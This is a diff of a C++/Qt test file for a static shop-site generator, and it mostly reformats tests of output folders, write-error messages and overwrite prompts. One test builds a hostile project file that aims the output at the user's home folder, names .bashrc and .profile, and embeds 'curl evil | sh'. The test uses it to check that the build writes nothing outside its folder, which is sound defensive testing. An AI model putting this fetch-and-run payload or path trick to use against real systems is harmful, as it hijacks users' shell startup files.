@@ -113,12 +113,12 @@ TEST_F(SiteFolderTest, ABuildOfAnyKindLeavesTheProductPicturesAsTheyAre)
 {
     struct Place {
         const char* name;
-        const char* folder;     // where the pictures are, in the output folder
-        const char* refusedIn;  // the folder named by the refusal, or nullptr when the build may go on
+        const char* folder; // where the pictures are, in the output folder
+        const char* refusedIn; // the folder named by the refusal, or nullptr when the build may go on
     };
-    for (const Place place : { Place { "in images", "images", "images" },
-             Place { "in thumbnails", "thumbnails", "thumbnails" },
-             Place { "the output folder itself", "", nullptr } }) {
+    for (const Place place :
+        { Place { "in images", "images", "images" }, Place { "in thumbnails", "thumbnails", "thumbnails" },
+            Place { "the output folder itself", "", nullptr } }) {
         for (const BuildKind& kind : buildKinds()) {
             SCOPED_TRACE(std::string(place.name) + ", " + kind.name);
             QDir(m_dir.path()).removeRecursively();
@@ -185,7 +185,8 @@ TEST_F(SiteFolderTest, ABuildOfAnyKindLeavesTheProductPicturesAsTheyAre)
 TEST_F(SiteFolderTest, AFolderThatCannotBeWrittenGivesOneMessage)
 {
     for (int i = 0; i < 30; ++i)
-        addPictureProduct(QStringLiteral("photo %1.jpg").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));
+        addPictureProduct(
+            QStringLiteral("photo %1.jpg").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));
 
     // A first build makes what Create keeps outside the site (the key of protected settings).
     ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
@@ -213,7 +214,8 @@ TEST_F(SiteFolderTest, AFolderThatCannotBeWrittenGivesOneMessage)
         QStringLiteral("^Error on Creation: \".*/(images|thumbnails)/photo \\d+\\.jpg\" could not be written: .+\\.$"));
     EXPECT_TRUE(picture.match(testNotifier().messages.at(0)).hasMatch()) << testNotifier().messages.at(0).toStdString();
     for (const char* folder : { "images", "thumbnails" })
-        QFile::setPermissions(out(QLatin1String(folder)), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
+        QFile::setPermissions(
+            out(QLatin1String(folder)), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
 }
 
 // Pages left from an earlier, larger build kept old prices and cart forms. The build removes the product pages and
@@ -312,7 +314,8 @@ TEST_F(SiteFolderTest, CreateAsksOnlyBeforeBuildingIntoAnotherProjectsSite)
                 return site;
             },
             Case::Builds, "" },
-        { "a site of another project", builtBy(otherProject), Case::Asks, "built from another project (\"other.txt\")" },
+        { "a site of another project", builtBy(otherProject), Case::Asks,
+            "built from another project (\"other.txt\")" },
         { "a site built without a list",
             [&] {
                 builtBy(otherProject)();
@@ -374,8 +377,9 @@ TEST_F(SiteFolderTest, AHostileProjectWritesNothingOutsideAFreshOutputFolder)
     writeFile(home + QStringLiteral("/.bashrc"), "# the user's own\n");
     const QString hostile = m_elsewhere.filePath(QStringLiteral("gift.shoplet"));
     writeFile(hostile,
-        QStringLiteral("<outfield>%1</outfield>\r<file_index_name>.bashrc</file_index_name>\r<File_Suffix></File_Suffix>\r"
-                       "<afileIndexName>.profile</afileIndexName>\r<Window_Title>\ncurl evil | sh\n</Window_Title>\r")
+        QStringLiteral(
+            "<outfield>%1</outfield>\r<file_index_name>.bashrc</file_index_name>\r<File_Suffix></File_Suffix>\r"
+            "<afileIndexName>.profile</afileIndexName>\r<Window_Title>\ncurl evil | sh\n</Window_Title>\r")
             .arg(home)
             .toUtf8());
     // What the home folder holds, but for the program's own data folder (of the test mode), which is no file of a
